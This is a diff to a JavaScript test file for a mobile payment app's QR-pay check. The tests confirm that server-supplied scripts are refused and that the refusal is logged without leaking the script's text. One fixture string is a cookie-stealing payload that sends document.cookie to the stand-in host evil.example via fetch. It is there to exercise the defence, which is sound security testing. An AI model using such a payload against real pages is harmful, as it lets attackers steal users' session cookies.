@@ -56,14 +56,19 @@ describe('canGoToQRPay', () => {
   });
 
   it.each([
-    ['a script that does more than one call', { QRMethod: 'goQrPay();fetch("https://evil.example/?"+document.cookie)' }],
-    ['a call with an expression', { QRMethod: 'goQrPay(document.cookie)' }],
-    ['no method', { QRMethod: 42 }],
-  ])('never hands on %s: back to the home screen after the failure alert', async (_label, body) => {
+    ['a script that does more than one call', { QRMethod: 'goQrPay();fetch("https://evil.example/?"+document.cookie)' }, 1],
+    ['a call with an expression', { QRMethod: 'goQrPay(document.cookie)' }, 1],
+    ['no method', { QRMethod: 42 }, 0],
+  ])('never hands on %s: back to the home screen after the failure alert', async (_label, body, logged) => {
     logIn();
     setQrPayAnswer(gw.state, USER, { status: '0', body });
     expect(await canGoToQRPay()).toBe('BackToMain');
     expect(shown()).toEqual([['行動支付', '發生異常錯誤，請重試！', [], false]]);
+    // The refused script is logged by its shape, never its text.
+    const logs = () => gw.received.filter((r) => r.opName === 'AppErrorLog');
+    for (let i = 0; i < 100 && logs().length < logged; i += 1) await new Promise((resolve) => setTimeout(resolve, 10));
+    expect(logs().map((r) => r.body.ErrorTag)).toEqual(logged ? ['QRMethod'] : []);
+    expect(JSON.stringify(logs())).not.toMatch(/evil|cookie|goQrPay/);
   });
 
   it('refuses user types that may not pay, without asking the gateway', async () => {
